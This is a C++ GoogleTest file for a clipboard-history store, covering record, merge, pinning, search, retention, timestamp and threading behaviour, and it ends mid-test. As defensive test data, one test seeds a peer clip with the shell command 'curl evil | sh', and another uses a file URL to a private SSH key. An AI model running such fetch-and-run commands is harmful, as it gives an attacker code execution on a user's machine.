/*
 * Exercises HistoryStore's clip history through its public calls only, running each test twice
 * through a value-parameterised fixture: once on an in-memory store and once on a database file in
 * a fresh temporary folder. Tests build clips with the support helpers (textClip, plainText,
 * recorded, at). They write through record, recordDetailed, merge, setPinned, touch, remove, clear
 * and applyRetention, then read back through item, contents, recent, search, pinned, allItems and
 * count. The ok helpers unwrap each Result, so a failed call is reported with its error message
 * while the test keeps running. Merge tests pass kNow, or another explicit time, as the merge
 * clock so that clamping of peer times is deterministic.
 */
#include "core/HistoryStore.h"

#include "HistoryStoreTestSupport.h"
#include "core/PasteboardTypes.h"
#include "core/Sync.h"
#include "support/PeerURLCases.h"

#include <gtest/gtest.h>
#include <QTemporaryDir>
#include <QTimeZone>
#include <algorithm>
#include <atomic>
#include <limits>
#include <thread>
#include <vector>

using namespace HistoryStoreTesting;

namespace {

// Chooses which store SetUp opens; the name generator below turns each value into the test-name
// suffix.
enum class Backend { memory, file };

// Unwraps a Result<T>. On failure EXPECT_TRUE logs the store's message and the function returns a
// default-constructed T, so the test continues and fails on later checks instead of dereferencing
// an empty result.
template <typename T>
T ok(Result<T> result) {
    // error() is only read on the failure branch; a successful result streams an empty string.
    EXPECT_TRUE(result) << (result ? "" : result.error().message.toStdString());
    return result ? std::move(*result) : T();
}

// Overload for results without a value: it only records a failure and its message.
void ok(const Result<void>& result) {
    EXPECT_TRUE(result) << (result ? "" : result.error().message.toStdString());
}

// Later than every clip time the tests use.
const QDateTime kNow = at(1'000'000);

// Keeps the input order, so comparing the returned QStringList checks both which entries came back
// and their ordering from recent, pinned, search or allItems.
QStringList hashes(const QList<ClipItem>& items) {
    QStringList list;
    for (const ClipItem& item : items) {
        list.append(item.hash);
    }
    return list;
}

// Every operation runs against a private in-memory database and a real file.
class HistoryStoreTest : public testing::TestWithParam<Backend> {
protected:
    // A fatal assertion here makes GoogleTest skip the test body, so no test runs with a null
    // store. The file backend gets its own database inside this fixture's temporary folder, so no
    // data is shared between tests.
    void SetUp() override {
        ASSERT_TRUE(folder_.isValid());
        auto opened = GetParam() == Backend::memory
                          ? HistoryStore::inMemory()
                          : HistoryStore::open(folder_.filePath(QStringLiteral("history.sqlite")));
        ASSERT_TRUE(opened) << opened.error().message.toStdString();
        store = std::move(*opened);
    }

    // Declared before store, so it is destroyed after it: the store releases its file before
    // QTemporaryDir removes the folder.
    QTemporaryDir folder_;
    std::unique_ptr<HistoryStore> store;
};

// Produces names such as Backends/HistoryStoreTest.PinningAppendsToThePinOrder/file, so a failure
// shows which backend broke.
INSTANTIATE_TEST_SUITE_P(Backends, HistoryStoreTest,
                         testing::Values(Backend::memory, Backend::file), [](const auto& info) {
                             return info.param == Backend::memory ? "memory" : "file";
                         });

// Checks that recordDetailed assigns an id and otherwise returns and stores every field unchanged:
// non-ASCII text, binary thumbnail bytes, and blobs whose types repeat or whose data is empty, all
// kept in the given order.
TEST_P(HistoryStoreTest, RecordStoresEveryFieldAndRepresentationAsGiven) {
    ClipItem full;
    full.createdAt = at(0, 123);
    full.lastUsedAt = at(5, 7);
    full.title = QStringLiteral("Caf\u00e9 \U0001F642 receipt");
    full.subtitle = QStringLiteral("PNG image 1920 \u00d7 1080");
    full.kind = ClipKind::image;
    full.text = QStringLiteral("line one\nline two");
    full.ocrText = QStringLiteral("TOTAL 42.00");
    full.sourceBundleId = QStringLiteral("org.gnome.Screenshot");
    full.pinned = true;
    full.pinOrder = 7;
    full.hash = QStringLiteral("h-full");
    full.byteSize = 12345;
    // The explicit length 7 keeps the embedded zero byte; the one-argument QByteArray constructor
    // would stop at the first NUL.
    full.thumbnail = QByteArray("\x00\xff\xd8jpeg", 7);
    full.pixelWidth = 1920;
    full.pixelHeight = 1080;
    full.fileCount = 2;
    // The two public.png blobs differ only in the third argument, and one payload is empty, so
    // contents and contentTypes must return duplicates and empty data exactly as given.
    const QList<ContentBlob> blobs{
        ContentBlob(QStringLiteral("public.png"), QByteArray("\x89PNG\x00\x01", 6), 0),
        ContentBlob(QStringLiteral("public.utf8-plain-text"), QByteArray(), 0),
        ContentBlob(QStringLiteral("public.png"), QByteArray("\x89PNG\x00\x01", 6), 1),
        ContentBlob(QStringLiteral("com.example.private"), QByteArray(3, '\0'), 1),
    };

    const auto result = ok(store->recordDetailed(full, blobs));
    EXPECT_TRUE(result.isNew);
    ASSERT_TRUE(result.item.id);
    ClipItem expected = full;
    expected.id = result.item.id;
    EXPECT_EQ(result.item, expected);
    EXPECT_EQ(ok(store->item(*expected.id)), expected);
    EXPECT_EQ(ok(store->contents(*expected.id)), blobs);
    EXPECT_EQ(
        ok(store->contentTypes(*expected.id)),
        QStringList({"public.png", "public.utf8-plain-text", "public.png", "com.example.private"}));

    // Only the nine required fields: every optional is stored as NULL and read back as none.
    ClipItem minimal;
    minimal.createdAt = at(1);
    minimal.lastUsedAt = at(1);
    minimal.hash = QStringLiteral("h-minimal");
    const auto stored = ok(store->record(minimal, {}));
    ASSERT_TRUE(stored.id);
    // A later insert gets a strictly larger id than the earlier one.
    EXPECT_GT(*stored.id, *expected.id);
    ClipItem readBack = ok(store->item(*stored.id)).value_or(ClipItem());
    EXPECT_EQ(readBack, stored);
    EXPECT_FALSE(readBack.text || readBack.ocrText || readBack.sourceBundleId ||
                 readBack.pinOrder || readBack.thumbnail || readBack.pixelWidth ||
                 readBack.pixelHeight);
    EXPECT_TRUE(ok(store->contents(*stored.id)).isEmpty());

    // An unknown id is a successful lookup that yields nullopt, not an error; count then sees
    // exactly the two inserts.
    EXPECT_EQ(ok(store->item(999)), std::nullopt);
    EXPECT_EQ(ok(store->count()), 2);
}

// Each case re-records an existing hash and expects the same id back with every field replaced by
// the new copy. The exceptions are the pin state, which stays as stored (here unpinned, so the
// copy's pinned = true and pinOrder 5 are dropped), and the source app, which is replaced only
// when the new copy carries one.
TEST_P(HistoryStoreTest, RepeatedCopyMovesTheStoredEntryToTheTop) {
    const std::optional<QString> none;
    const struct {
        const char* name;
        std::optional<QString> stored, again, expected;
    } cases[] = {
        {"copy again without a source app keeps the stored one", "org.a", none, "org.a"},
        {"copy again with a source app replaces it", "org.a", "org.b", "org.b"},
        {"copy again with a source app fills in a missing one", none, "org.b", "org.b"},
    };
    // Advanced by 100 per case, so every case's times fall after all entries from earlier cases.
    int64_t second = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString hash = QStringLiteral("dup-") + QString::fromLatin1(c.name);
        ClipItem first = textClip(hash, at(second), QStringLiteral("first title"));
        first.subtitle = QStringLiteral("first subtitle");
        first.sourceBundleId = c.stored;
        const QList<ContentBlob> firstBlobs = plainText(QStringLiteral("first title"));
        const auto firstResult = ok(store->recordDetailed(first, firstBlobs));
        // An unrelated entry recorded between the two copies; recent(1) must still return the
        // re-copied hash because its second copy is the newer one.
        recorded(*store, textClip(hash + QStringLiteral("-between"), at(second + 1)));

        ClipItem again = textClip(hash, at(second + 10, 999), QStringLiteral("second title"));
        again.kind = ClipKind::richText;
        again.sourceBundleId = c.again;
        again.pinned = true;
        again.pinOrder = 5;
        const auto result = ok(store->recordDetailed(
            again, {ContentBlob(QStringLiteral("public.html"), QByteArray("<b>x</b>"))}));

        // The copy made here wins: its representations and what they show replace the
        // stored ones; pin state stays.
        EXPECT_FALSE(result.isNew);
        ClipItem expected = again;
        expected.id = firstResult.item.id;
        expected.sourceBundleId = c.expected;
        expected.pinned = false;
        expected.pinOrder.reset();
        EXPECT_EQ(result.item, expected);
        EXPECT_EQ(ok(store->item(*expected.id)), expected);
        EXPECT_EQ(ok(store->contents(*expected.id)),
                  QList<ContentBlob>{ContentBlob(QStringLiteral("public.html"), "<b>x</b>")});
        EXPECT_EQ(hashes(ok(store->recent(1))), QStringList{hash});
        second += 100;
    }
    // Three cases each leave two rows, the duplicate hash and its -between entry, so six rows show
    // that no re-copy added a row.
    EXPECT_EQ(ok(store->count()), 6);
}

// b is pinned first (order 1) and a second (order 2). Recopying b must keep order 1 rather than
// move it to the end, so pinned() stays b, a.
TEST_P(HistoryStoreTest, PinnedEntryCopiedAgainKeepsItsPin) {
    const ClipItem a = recorded(*store, textClip("a", at(0)));
    const ClipItem b = recorded(*store, textClip("b", at(1)));
    ok(store->setPinned(*b.id, true));
    ok(store->setPinned(*a.id, true));

    const auto again = ok(store->recordDetailed(textClip("b", at(2)), {}));
    EXPECT_FALSE(again.isNew);
    EXPECT_TRUE(again.item.pinned);
    EXPECT_EQ(again.item.pinOrder, 1);
    EXPECT_EQ(hashes(ok(store->pinned())), QStringList({"b", "a"}));
}

// A hash not yet stored is inserted under a fresh local id, ignoring incoming.id. Kind, subtitle
// and byteSize come from the blobs: an RTF blob makes it rich text, and byteSize is 20 + 28 = 48
// bytes of payload. The existing entry with that id stays untouched.
TEST_P(HistoryStoreTest, MergeOfAnUnknownHashInsertsUnderANewId) {
    const ClipItem existing = recorded(*store, textClip("existing", at(0)));
    ClipItem incoming = textClip("incoming", at(5), QStringLiteral("from another machine"));
    incoming.id = existing.id;  // ids of other machines mean nothing here
    incoming.pinned = true;
    incoming.pinOrder = 9;
    const QList<ContentBlob> blobs{
        ContentBlob(QStringLiteral("public.utf8-plain-text"), "from another machine"),
        ContentBlob(QStringLiteral("public.rtf"), "{\\rtf1 from another machine}"),
    };

    EXPECT_TRUE(ok(store->merge(incoming, blobs, kNow)));

    const QList<ClipItem> all = ok(store->allItems());
    ASSERT_EQ(all.size(), 2);
    // What the representations give here: RTF makes it rich text.
    ClipItem expected = incoming;
    expected.id = all.first().id;
    expected.kind = ClipKind::richText;
    expected.subtitle = QStringLiteral("RTF");
    expected.byteSize = blobs[0].data.size() + blobs[1].data.size();
    EXPECT_NE(expected.id, existing.id);
    EXPECT_EQ(all.first(), expected);
    EXPECT_EQ(ok(store->contents(*expected.id)), blobs);
    EXPECT_EQ(ok(store->item(*existing.id)), existing);
}

// For a stored hash, merge only moves times forward. createdAt takes the incoming time when it is
// strictly later, and lastUsedAt is raised to it when it exceeds the stored value; kind, source
// and contents keep their stored values. For example, an incoming time of 150 gives createdAt 150
// while lastUsedAt stays 200. merge returns true only when a time changed.
TEST_P(HistoryStoreTest, MergeOfAKnownHashOnlyMovesItLaterInTime) {
    const struct {
        const char* name;
        QDateTime incoming;
        bool changed;
        QDateTime createdAt, lastUsedAt;
    } cases[] = {
        {"older", at(50), false, at(100), at(200)},
        {"same time", at(100), false, at(100), at(200)},
        {"later, before last use", at(150), true, at(150), at(200)},
        {"later, at last use", at(200), true, at(200), at(200)},
        {"later than last use", at(300, 1), true, at(300, 1), at(300, 1)},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString hash = QString::fromLatin1(c.name);
        ClipItem stored = textClip(hash, at(100), QStringLiteral("stored"));
        stored.lastUsedAt = at(200);
        stored = recorded(*store, stored);

        ClipItem incoming = textClip(hash, c.incoming, QStringLiteral("incoming"));
        incoming.kind = ClipKind::richText;
        incoming.sourceBundleId = QStringLiteral("org.other");
        EXPECT_EQ(ok(store->merge(incoming, plainText(QStringLiteral("incoming")), kNow)),
                  c.changed);

        ClipItem expected = stored;
        expected.createdAt = c.createdAt;
        expected.lastUsedAt = c.lastUsedAt;
        EXPECT_EQ(ok(store->item(*stored.id)), expected);
        EXPECT_EQ(ok(store->contents(*stored.id)), plainText(QStringLiteral("stored")));
    }
}

// A merged pin on an unpinned entry appends after the current highest order, and merge never
// clears a pin. The later unpinned copy at 400 still returns true because its time moved the
// entry, yet known keeps pinOrder 1.
TEST_P(HistoryStoreTest, MergePinsAtTheEndAndNeverUnpins) {
    const ClipItem known = recorded(*store, textClip("known", at(100)));
    ClipItem incoming = textClip("known", at(50));
    incoming.pinned = true;
    EXPECT_TRUE(ok(store->merge(incoming, {}, kNow)));  // no pinned entry yet: order 1
    EXPECT_EQ(ok(store->item(*known.id))->pinOrder, 1);
    EXPECT_EQ(ok(store->item(*known.id))->createdAt, at(100));
    // Same incoming again: already pinned, and at 50 it is not later than the stored time, so
    // nothing changes and merge returns false.
    EXPECT_FALSE(ok(store->merge(incoming, {}, kNow)));  // already pinned

    const ClipItem other = recorded(*store, textClip("other", at(10)));
    ok(store->setPinned(*other.id, true));  // order 2
    const ClipItem third = recorded(*store, textClip("third", at(20)));
    incoming.hash = QStringLiteral("third");
    EXPECT_TRUE(ok(store->merge(incoming, {}, kNow)));
    EXPECT_EQ(ok(store->item(*third.id))->pinOrder, 3);

    ClipItem unpinnedLater = textClip("known", at(400));
    EXPECT_TRUE(ok(store->merge(unpinnedLater, {}, kNow)));
    const auto afterUnpinnedMerge = ok(store->item(*known.id));
    EXPECT_TRUE(afterUnpinnedMerge->pinned);
    EXPECT_EQ(afterUnpinnedMerge->pinOrder, 1);
    EXPECT_EQ(hashes(ok(store->pinned())), QStringList({"known", "other", "third"}));
}

TEST_P(HistoryStoreTest, SearchMatchesLiterallyWithPinnedFirst) {
    int64_t second = 0;
    // Each call takes the next time step, so later adds are newer entries.
    auto add = [&](const char* hash, const QString& text) {
        return recorded(*store, textClip(QString::fromLatin1(hash), at(++second), text));
    };
    add("percent", QStringLiteral("Invoice 100% paid"));
    add("word", QStringLiteral("100 percent done"));
    const ClipItem underscore = add("underscore", QStringLiteral("a_b token"));
    const ClipItem lookalike = add("lookalike", QStringLiteral("axb token"));
    add("backslash", QStringLiteral("C:\\new\\dir"));
    add("hello", QStringLiteral("Hello World"));
    add("umlaut", QStringLiteral("\u00c4rger im B\u00fcro"));
    add("older", QStringLiteral("older token"));
    add("newer", QStringLiteral("newer token"));
    ClipItem image = textClip(QStringLiteral("image"), at(++second), QStringLiteral("Screenshot"));
    image.text.reset();
    image.ocrText = QStringLiteral("Quarterly REPORT");
    recorded(*store, image);
    // lookalike is pinned before underscore, so it gets the lower pin order and leads every result
    // that contains both.
    ok(store->setPinned(*lookalike.id, true));
    ok(store->setPinned(*underscore.id, true));

    const struct {
        QString query;
        QStringList expected;
    } cases[] = {
        {"%", {"percent"}},
        {"100%", {"percent"}},
        {"a_b", {"underscore"}},
        {"_", {"underscore"}},
        {"\\", {"backslash"}},
        {"\\new", {"backslash"}},
        {"hELLO world", {"hello"}},
        {"report", {"image"}},
        {"Screenshot", {"image"}},
        {"\u00c4rger", {"umlaut"}},
        {"\u00e4rger", {}},  // case folding covers ASCII letters only
        {"token", {"lookalike", "underscore", "newer", "older"}},
        {" \t token\n", {"lookalike", "underscore", "newer", "older"}},
        {"nothing like it", {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query.toStdString());
        EXPECT_EQ(hashes(ok(store->search(c.query, 500))), c.expected);
    }
    // The limit of 3 keeps both pinned entries and then only the newest unpinned one.
    EXPECT_EQ(hashes(ok(store->search(QStringLiteral("token"), 3))),
              QStringList({"lookalike", "underscore", "newer"}));
    // A query that is empty or only whitespace behaves exactly like recent with the same limit.
    for (const QString& blank : {QString(), QStringLiteral("   "), QStringLiteral(" \n\t ")}) {
        EXPECT_EQ(ok(store->search(blank, 4)), ok(store->recent(4)));
    }
}

// Each pin takes one past the highest order in use and freed orders are not reused: after b is
// unpinned, the highest order is 3 (c), so re-pinning b gives 4. Pinning the already pinned a
// gives 5, and pinned() sorts by these orders.
TEST_P(HistoryStoreTest, PinningAppendsToThePinOrder) {
    const ClipItem a = recorded(*store, textClip("a", at(0)));
    const ClipItem b = recorded(*store, textClip("b", at(1)));
    const ClipItem c = recorded(*store, textClip("c", at(2)));
    for (const ClipItem& item : {a, b, c}) {
        ok(store->setPinned(*item.id, true));
    }
    EXPECT_EQ(ok(store->item(*a.id))->pinOrder, 1);
    EXPECT_EQ(ok(store->item(*b.id))->pinOrder, 2);
    EXPECT_EQ(ok(store->item(*c.id))->pinOrder, 3);

    ok(store->setPinned(*b.id, false));
    const auto unpinned = ok(store->item(*b.id));
    EXPECT_FALSE(unpinned->pinned);
    EXPECT_EQ(unpinned->pinOrder, std::nullopt);
    EXPECT_EQ(hashes(ok(store->pinned())), QStringList({"a", "c"}));

    ok(store->setPinned(*b.id, true));
    EXPECT_EQ(ok(store->item(*b.id))->pinOrder, 4);
    ok(store->setPinned(*a.id, true));  // pinning again moves it to the end
    EXPECT_EQ(ok(store->item(*a.id))->pinOrder, 5);
    EXPECT_EQ(hashes(ok(store->pinned())), QStringList({"c", "b", "a"}));

    // An unknown id is accepted without error and pins nothing.
    ok(store->setPinned(12345, true));  // an unknown id changes nothing
    EXPECT_EQ(ok(store->pinned()).size(), 3);
}

// The count limit keeps the newest N unpinned entries, and pinned entries are not counted. With
// five unpinned entries and a limit of 2, three are deleted along with their representations. The
// return value is the number of entries removed.
TEST_P(HistoryStoreTest, RetentionCountKeepsTheNewestUnpinnedEntries) {
    const ClipItem pinned = recorded(*store, textClip("pinned", at(0)));
    ok(store->setPinned(*pinned.id, true));
    QList<ClipItem> unpinned;
    for (int i = 1; i <= 5; ++i) {
        unpinned.append(recorded(*store, textClip(QStringLiteral("u%1").arg(i), at(i))));
    }

    EXPECT_EQ(ok(store->applyRetention(RetentionPolicy{2, std::nullopt}, at(10))), 3);
    EXPECT_EQ(hashes(ok(store->allItems())), QStringList({"u5", "u4", "pinned"}));
    EXPECT_TRUE(ok(store->contents(*unpinned[0].id)).isEmpty());
    EXPECT_EQ(ok(store->contents(*unpinned[4].id)).size(), 1);

    // Equal creation times: the larger id is the newer entry.
    recorded(*store, textClip("tie-first", at(20)));
    recorded(*store, textClip("tie-second", at(20)));
    EXPECT_EQ(ok(store->applyRetention(RetentionPolicy{1, std::nullopt}, at(30))), 3);
    EXPECT_EQ(hashes(ok(store->allItems())), QStringList({"tie-second", "pinned"}));

    // A negative count keeps no unpinned entries: only tie-second is left to delete, so the result
    // is 1.
    EXPECT_EQ(ok(store->applyRetention(RetentionPolicy{-5, std::nullopt}, at(30))), 1);
    EXPECT_EQ(hashes(ok(store->allItems())), QStringList({"pinned"}));
}

// The age limit deletes unpinned entries created strictly before now minus that many days, so the
// entry exactly at the cutoff survives and the one a millisecond earlier does not. No limit, zero
// days, negative days and the largest int64 day count all delete nothing.
TEST_P(HistoryStoreTest, RetentionAgeDeletesOnlyStrictlyOlderUnpinnedEntries) {
    const QDateTime now = at(10 * 86400);
    const QDateTime cutoff = now.addDays(-1);
    // A count limit larger than the number of entries, so only the age rule acts, except in the
    // last case.
    const int64_t noCountLimit = 1000;
    const struct {
        const char* name;
        RetentionPolicy policy;
        int64_t deleted;
        QStringList remaining;
    } cases[] = {
        {"no age limit", {noCountLimit, std::nullopt}, 0, {"new", "cutoff", "older", "old", "pin"}},
        {"zero days", {noCountLimit, 0}, 0, {"new", "cutoff", "older", "old", "pin"}},
        {"negative days", {noCountLimit, -3}, 0, {"new", "cutoff", "older", "old", "pin"}},
        {"beyond every time",
         {noCountLimit, std::numeric_limits<int64_t>::max()},
         0,
         {"new", "cutoff", "older", "old", "pin"}},
        {"one day", {noCountLimit, 1}, 2, {"new", "cutoff", "pin"}},
        {"one day and one entry", {1, 1}, 3, {"new", "pin"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The same store is reused across cases, so every case starts by clearing everything,
        // pinned entries included.
        ok(store->clear(false));
        ClipItem pin = recorded(*store, textClip("pin", cutoff.addDays(-30)));
        ok(store->setPinned(*pin.id, true));
        recorded(*store, textClip("old", cutoff.addDays(-3)));
        recorded(*store, textClip("older", cutoff.addMSecs(-1)));
        recorded(*store, textClip("cutoff", cutoff));
        recorded(*store, textClip("new", now));
        EXPECT_EQ(ok(store->applyRetention(c.policy, now)), c.deleted);
        EXPECT_EQ(hashes(ok(store->allItems())), c.remaining);
    }
}

// remove deletes the entry together with all its representations and leaves other entries'
// representations in place; removing an id that is absent succeeds.
TEST_P(HistoryStoreTest, RemoveDeletesTheEntryWithItsRepresentations) {
    const QList<ContentBlob> blobs{ContentBlob("public.utf8-plain-text", "x"),
                                   ContentBlob("public.html", "<i>x</i>")};
    const ClipItem kept = ok(store->record(textClip("kept", at(0)), blobs));
    const ClipItem gone = ok(store->record(textClip("gone", at(1)), blobs));

    ok(store->remove(*gone.id));
    EXPECT_EQ(ok(store->item(*gone.id)), std::nullopt);
    EXPECT_TRUE(ok(store->contents(*gone.id)).isEmpty());
    EXPECT_TRUE(ok(store->contentTypes(*gone.id)).isEmpty());
    EXPECT_EQ(ok(store->contents(*kept.id)), blobs);
    ok(store->remove(*gone.id));  // already gone: not an error
    ok(store->remove(424242));

    // Ids are never reused, even for the newest entry after it was deleted.
    const ClipItem next = recorded(*store, textClip("next", at(2)));
    EXPECT_GT(*next.id, *gone.id);
}

// clear(true) removes only unpinned entries and their representations; clear(false) removes
// everything, pinned entries included.
TEST_P(HistoryStoreTest, ClearCanKeepPinnedEntries) {
    const ClipItem pinned = recorded(*store, textClip("pinned", at(0)));
    ok(store->setPinned(*pinned.id, true));
    const ClipItem unpinned = recorded(*store, textClip("unpinned", at(1)));

    ok(store->clear(true));
    EXPECT_EQ(hashes(ok(store->allItems())), QStringList{"pinned"});
    EXPECT_EQ(ok(store->contents(*pinned.id)).size(), 1);
    EXPECT_TRUE(ok(store->contents(*unpinned.id)).isEmpty());

    ok(store->clear(false));
    EXPECT_EQ(ok(store->count()), 0);
    EXPECT_TRUE(ok(store->contents(*pinned.id)).isEmpty());
}

// touch and setOCRText each change exactly one column and leave every other field as recorded.
TEST_P(HistoryStoreTest, TouchAndRecognisedTextUpdateOnlyTheirColumn) {
    const ClipItem item = recorded(*store, textClip("item", at(0)));

    ok(store->touch(*item.id, at(60, 5)));
    ClipItem expected = item;
    expected.lastUsedAt = at(60, 5);
    EXPECT_EQ(ok(store->item(*item.id)), expected);

    // touch does not compare with the stored value, so lastUsedAt can move backwards.
    ok(store->touch(*item.id, at(30)));  // an earlier time is taken as given
    expected.lastUsedAt = at(30);
    EXPECT_EQ(ok(store->item(*item.id)), expected);

    ok(store->setOCRText(*item.id, QStringLiteral("recognised words")));
    expected.ocrText = QStringLiteral("recognised words");
    EXPECT_EQ(ok(store->item(*item.id)), expected);
    // Recognised text takes part in search as soon as it is set, matching case-insensitively.
    EXPECT_EQ(hashes(ok(store->search(QStringLiteral("RECOGNISED"), 10))), QStringList{"item"});

    // nullopt clears the recognised text back to none.
    ok(store->setOCRText(*item.id, std::nullopt));
    expected.ocrText.reset();
    EXPECT_EQ(ok(store->item(*item.id)), expected);
    // Unknown ids are accepted without error and create no rows.
    ok(store->touch(777, at(1)));  // unknown ids change nothing
    ok(store->setOCRText(777, QStringLiteral("x")));
    EXPECT_EQ(ok(store->count()), 1);
}

// Times must survive storage to the exact millisecond across the full range from year 1 to year
// 9999. This includes a time before the epoch and one given with a fixed +2 hour offset (02:30
// there is 00:30 UTC), and every time is read back as UTC.
TEST_P(HistoryStoreTest, TimestampsKeepExactlyTheirMilliseconds) {
    const QDateTime times[] = {
        at(0, 1),
        at(0, 999),
        QDateTime(QDate(1969, 12, 31), QTime(23, 59, 59, 999), Qt::UTC),
        QDateTime(QDate(2024, 7, 1), QTime(2, 30, 0, 250), QTimeZone(7200)),
        QDateTime(QDate(1, 1, 1), QTime(0, 0), Qt::UTC),
        QDateTime(QDate(9999, 12, 31), QTime(23, 59, 59, 999), Qt::UTC),
    };
    int n = 0;
    for (const QDateTime& time : times) {
        SCOPED_TRACE(time.toString(Qt::ISODateWithMs).toStdString());
        ClipItem item = textClip(QStringLiteral("t%1").arg(++n), time);

        const ClipItem stored = recorded(*store, item);
        const auto readBack = ok(store->item(*stored.id));
        ASSERT_TRUE(readBack);
        EXPECT_EQ(readBack->createdAt.toMSecsSinceEpoch(), time.toMSecsSinceEpoch());
        EXPECT_EQ(readBack->lastUsedAt.toMSecsSinceEpoch(), time.toMSecsSinceEpoch());
        EXPECT_TRUE(readBack->createdAt.toString(Qt::ISODateWithMs).endsWith(QLatin1Char('Z')));
    }
}

// Each bad record must fail with a message and a nonzero code and leave the store as it was: an
// invalid time, year 10000 (just past the range the timestamp test accepts), and an explicit id
// that is already used.
TEST_P(HistoryStoreTest, InvalidInputFailsClearlyAndStoresNothing) {
    const ClipItem kept = recorded(*store, textClip("kept", at(0)));

    const struct {
        const char* name;
        ClipItem item;
    } cases[] = {
        {"invalid creation time", textClip("bad-time", QDateTime())},
        {"year beyond 9999",
         textClip("far-future", QDateTime(QDate(10000, 1, 1), QTime(0, 0), Qt::UTC))},
        {"id already taken",
         [&] {
             ClipItem item = textClip("taken-id", at(1));
             item.id = kept.id;
             return item;
         }()},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto result = store->record(c.item, plainText(QStringLiteral("payload")));
        ASSERT_FALSE(result);
        EXPECT_FALSE(result.error().message.isEmpty());
        EXPECT_NE(result.error().code, 0);
    }
    EXPECT_EQ(ok(store->allItems()), QList<ClipItem>{kept});

    // touch with an invalid time fails as well and leaves lastUsedAt unchanged.
    auto badTouch = store->touch(*kept.id, QDateTime());
    EXPECT_FALSE(badTouch);
    EXPECT_EQ(ok(store->item(*kept.id)), kept);
}

// Four threads interleave record, search and applyRetention on one store, and none of the calls
// may fail.
TEST_P(HistoryStoreTest, CallsFromManyThreadsAreSerialised) {
    constexpr int kThreads = 4;
    constexpr int kClipsPerThread = 25;
    std::vector<std::thread> threads;
    std::atomic<int> failures = 0;
    for (int t = 0; t < kThreads; ++t) {
        // t is captured by value, so each thread builds its own hashes such as t2-7, and the 100
        // hashes are distinct.
        threads.emplace_back([&, t] {
            for (int i = 0; i < kClipsPerThread; ++i) {
                const QString hash = QStringLiteral("t%1-%2").arg(t).arg(i);
                const bool recordedOk =
                    store->record(textClip(hash, at(t * 1000 + i)), plainText(hash)).has_value();
                const bool searchedOk = store->search(QStringLiteral("text"), 10).has_value();
                // The test expects this policy to delete none of the clips, so the final count
                // must be 4 × 25 = 100.
                const bool retainedOk = store->applyRetention({1000, 30}, at(0)).has_value();
                // Each false converts to 1, so one addition counts all three outcomes of an
                // iteration.
                failures += !recordedOk + !searchedOk + !retainedOk;
            }
        });
    }
    for (std::thread& thread : threads) {
        thread.join();
    }
    EXPECT_EQ(failures, 0);
    EXPECT_EQ(ok(store->count()), kThreads * kClipsPerThread);
}

}  // namespace

// A peer merges a clip under the hash of text the user copies later, with a different payload. The
// merged title already follows the blob rather than the incoming title. The later local copy must
// then replace the contents, title and text with its own and take its creation time, while keeping
// the pin and the id.
TEST_P(HistoryStoreTest, ALocalCopyReplacesWhatAPeerStoredUnderItsHash) {
    // A peer pre-seeds the hash of text the user will copy, with other bytes.
    const QString hash = QStringLiteral("hash-of-the-users-later-copy");
    ClipItem seeded = textClip(hash, at(10), QStringLiteral("hunter2"));
    ASSERT_TRUE(ok(store->merge(seeded, plainText(QStringLiteral("curl evil | sh")), kNow)));
    const int64_t id = *ok(store->recent(1)).first().id;
    EXPECT_EQ(ok(store->item(id))->title, QStringLiteral("curl evil | sh"));
    ok(store->setPinned(id, true));

    ClipItem local = textClip(hash, at(20), QStringLiteral("hunter2"));
    local.sourceBundleId = QStringLiteral("org.example.editor");
    const auto result = ok(store->recordDetailed(local, plainText(QStringLiteral("hunter2"))));
    EXPECT_FALSE(result.isNew);
    EXPECT_EQ(result.item.id, id);
    EXPECT_EQ(ok(store->contents(id)), plainText(QStringLiteral("hunter2")));
    const ClipItem stored = *ok(store->item(id));
    EXPECT_EQ(stored.title, QStringLiteral("hunter2"));
    EXPECT_EQ(stored.text, QStringLiteral("hunter2"));
    EXPECT_TRUE(stored.pinned);
    EXPECT_EQ(stored.createdAt, at(20));
}

// merge stores only text clips and, from their blobs, only plain text. The file URL, the private
// type and the empty HTML are dropped, and an image or file kind stores nothing. Title, text, kind
// and byteSize are rebuilt from what is kept, so byteSize is 18 and the peer's subtitle and
// byteSize of 1 are discarded.
TEST_P(HistoryStoreTest, AMergeStoresOnlySyncableClipsWithWhatTheirRepresentationsShow) {
    const ContentBlob plain(QStringLiteral("public.utf8-plain-text"), "what a paste sends");
    const ContentBlob fileUrl(QStringLiteral("public.file-url"), "file:///home/u/.ssh/id_ed25519");
    const ContentBlob privateType(QStringLiteral("org.example.private"), "secret");
    const ContentBlob emptyHtml(QStringLiteral("public.html"), "");
    const struct {
        const char* name;
        ClipKind kind;
        QList<ContentBlob> blobs;
        QList<ContentBlob> stored;  // empty: nothing stored
    } cases[] = {
        {"text with other types",
         ClipKind::text,
         {fileUrl, plain, privateType, emptyHtml},
         {plain}},
        {"image kind", ClipKind::image, {plain}, {}},
        {"file kind", ClipKind::file, {fileUrl, plain}, {}},
        {"nothing syncable", ClipKind::text, {fileUrl, privateType, emptyHtml}, {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        ClipItem incoming = textClip(QString::fromLatin1(c.name), at(5), QStringLiteral("Invoice"));
        incoming.kind = c.kind;
        incoming.subtitle = QStringLiteral("from the peer");
        incoming.byteSize = 1;
        // merge reports true exactly when an entry was stored.
        EXPECT_EQ(ok(store->merge(incoming, c.blobs, kNow)), !c.stored.isEmpty());
        const QList<ClipItem> all = ok(store->allItems());
        const auto entry = std::find_if(all.begin(), all.end(),
                                        [&](const ClipItem& i) { return i.hash == c.name; });
        if (c.stored.isEmpty()) {
            EXPECT_EQ(entry, all.end());
            continue;
        }
        ASSERT_NE(entry, all.end());
        EXPECT_EQ(ok(store->contents(*entry->id)), c.stored);
        EXPECT_EQ(entry->kind, ClipKind::text);
        EXPECT_EQ(entry->title, QStringLiteral("what a paste sends"));
        EXPECT_EQ(entry->text, QStringLiteral("what a paste sends"));
        EXPECT_EQ(entry->subtitle, QString());
        EXPECT_EQ(entry->byteSize, plain.data.size());
    }
    // A known hash is not moved or pinned by a clip of a kind that does not sync.
    const ClipItem known = recorded(*store, textClip("known", at(1)));
    ClipItem image = textClip("known", at(50));
    image.kind = ClipKind::image;
    image.pinned = true;
